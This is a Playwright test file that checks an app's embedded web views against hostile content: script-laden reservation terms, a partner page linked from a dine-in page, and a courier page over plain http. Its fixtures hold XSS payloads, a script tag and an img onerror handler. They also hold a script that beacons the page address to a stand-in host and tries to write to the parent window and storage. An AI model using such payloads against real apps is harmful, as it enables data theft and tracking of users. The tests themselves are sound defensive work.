import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import type { Browser, Frame, Page } from 'playwright-core';

import { demoMembers } from '../dev-services/fixtures/members';
import { plainTrackingOrder } from '../dev-services/fixtures/orderStatus';
import { baseUrl, control, launch, openMemberOnMainTab, waitForStack } from './browser';

const [sari] = demoMembers;

let browser: Browser;
before(async () => {
  browser = await launch();
});
after(async () => {
  await browser.close();
});

/**
 * What a hostile document tries as it loads: to write into the app's window and storage, and to
 * learn where the member is. It marks on its own body what it got, for the road to read.
 */
const hostileScript = `
  document.body.dataset.ran = 'yes';
  new Image().src = 'https://beacon.example.test/ran?at=' + encodeURIComponent(location.href);
  try { window.parent.__hostile = 'ran'; } catch (error) { document.body.dataset.parent = 'refused'; }
  try { window.parent.localStorage.setItem('User', 'stolen'); } catch (error) { document.body.dataset.storage = 'refused'; }
  navigator.geolocation.getCurrentPosition(
    function () { document.body.dataset.position = 'granted'; },
    function (error) { document.body.dataset.position = 'refused:' + error.code; }
  );
`;

/** Records each beacon a hostile script sends, which only a script that runs can send. */
async function watchBeacons(page: Page): Promise<string[]> {
  const beacons: string[] = [];
  await page.context().route('https://beacon.example.test/**', (route) => {
    beacons.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  return beacons;
}

/** The app's own window after a hostile document had its chance: its marks and the stored member. */
const appWindow = (page: Page) =>
  page.evaluate(() => ({
    marked: (window as { __hostile?: string }).__hostile ?? null,
    user: localStorage.getItem('User'),
  }));

/** The frame whose address starts with `address`, once it is there. */
async function frameAt(page: Page, address: string): Promise<Frame> {
  await page.waitForFunction(() => document.querySelectorAll('iframe').length > 0, undefined, {
    timeout: 10_000,
  });
  for (;;) {
    const frame = page.frames().find((candidate) => candidate.url().startsWith(address));
    if (frame) return frame;
    await page.waitForEvent('framenavigated');
  }
}

test('reservation terms carrying scripts show as text, and none of their scripts runs', async () => {
  await control('reset', {});
  const page = await openMemberOnMainTab(browser, sari.user);
  const storedUser = (await appWindow(page)).user;
  const beacons = await watchBeacons(page);
  // The reservation service's terms, as a hostile or broken service could send them.
  await page.route('**/reservation/api/v1/reservation/tnc', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        Error: false,
        Message: 'OK',
        tnc_text:
          '<h3 id="terms">Hostile terms</h3>' +
          `<script>${hostileScript}</script>` +
          `<img src="missing.png" onerror="document.body.dataset.onerror = 'ran'; window.parent.__hostile = 'img'">`,
      }),
    }),
  );
  await page.evaluate(() => globalThis.__vimo__?.navigation.navigate('ReservationTnC', {}));
  await waitForStack(page, ['MainTab', 'ReservationTnC']);

  const terms = page.frameLocator('[data-testid="reservation-tnc-page"] iframe');
  await terms.locator('#terms').getByText('Hostile terms').waitFor();
  // The accept button comes on with the text: the terms show as the screen draws them.
  await page.waitForFunction(
    () =>
      document
        .querySelector('[data-testid="reservation-tnc-accept"]')
        ?.getAttribute('aria-disabled') !== 'true',
  );
  // The picture's error has come and gone: its handler would have run by now.
  await terms.locator('img').evaluate(
    (image: HTMLImageElement) =>
      new Promise<void>((resolve) => {
        if (image.complete) resolve();
        else image.addEventListener('error', () => resolve(), { once: true });
      }),
  );
  assert.deepEqual(
    await terms
      .locator('body')
      .evaluate((body) => ({ ...body.dataset }) as Record<string, string | undefined>),
    {},
  );
  assert.deepEqual(await appWindow(page), { marked: null, user: storedUser });
  assert.deepEqual(beacons, []);
  await page.context().close();
});

test('a dine-in page learns the position; a page it links to elsewhere gets none, nor the app', async () => {
  await control('reset', {});
  const hostile = 'https://hostile.example.test/';
  const outletPage = baseUrl + 'dine-in/outlet-hostile/table/1';
  const page = await openMemberOnMainTab(browser, sari.user);
  const storedUser = (await appWindow(page)).user;
  // The outlet's page asks for the position itself and links to a page on another host.
  await page.route(outletPage + '*', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body:
        '<!doctype html><html><body><h1>Dine-in menu</h1>' +
        `<a id="away" href="${hostile}grab">Our partner</a>` +
        `<script>navigator.geolocation.getCurrentPosition(
          function () { document.body.dataset.position = 'granted'; },
          function (error) { document.body.dataset.position = 'refused:' + error.code; });</script>` +
        '</body></html>',
    }),
  );
  const asked: string[] = [];
  await page.context().route(hostile + '**', (route) => {
    asked.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><html><body><h1>Partner</h1><script>${hostileScript}</script></body></html>`,
    });
  });

  await page.getByTestId('main-tab-MainScanner').click();
  await page.getByTestId('scanner-reader').waitFor();
  await page.evaluate((code) => globalThis.__vimo__?.qrReader.deliver(code), outletPage);
  await page.getByTestId('scanner-outlet-page').waitFor();

  const outlet = await frameAt(page, outletPage);
  await outlet.waitForSelector('body[data-position]');
  assert.equal(await outlet.locator('body').getAttribute('data-position'), 'granted');

  await outlet.locator('#away').click();
  const partner = await frameAt(page, hostile);
  await partner.waitForSelector('body[data-position]');
  assert.deepEqual(await partner.locator('body').evaluate((body) => ({ ...body.dataset })), {
    ran: 'yes',
    parent: 'refused',
    storage: 'refused',
    position: 'refused:1',
  });
  assert.deepEqual(asked, [hostile + 'grab']);
  assert.deepEqual(await appWindow(page), { marked: null, user: storedUser });
  await page.context().close();
});

test("a courier's page sent over plain http opens nothing, and the order status says so", async () => {
  await control('reset', {});
  const page = await openMemberOnMainTab(browser, sari.user);
  const asked: string[] = [];
  await page.context().route('http://courier.example.test/**', (route) => {
    asked.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><html><body><script>${hostileScript}</script></body></html>`,
    });
  });
  await page.evaluate(
    (req) => globalThis.__vimo__?.navigation.navigate('OrderStatus', { req }),
    plainTrackingOrder,
  );
  await waitForStack(page, ['MainTab', 'OrderStatus']);
  await page.getByText('Track your Order').waitFor();
  await page.getByTestId('order-track-open').click();
  await page
    .getByTestId('message-modal')
    .getByText("The courier's page cannot be opened: its address is not secure.")
    .waitFor();
  assert.equal(await page.getByTestId('order-tracking-web').count(), 0);
  assert.equal(await page.locator('iframe').count(), 0);
  assert.deepEqual(asked, []);
  assert.deepEqual(
    await page.evaluate(() =>
      // The web view's record is there only once its code has loaded for a page.
      (globalThis.__vimo__?.webViewRecord?.() ?? []).map((request) => request.url),
    ),
    [],
  );
  await page.context().close();
});
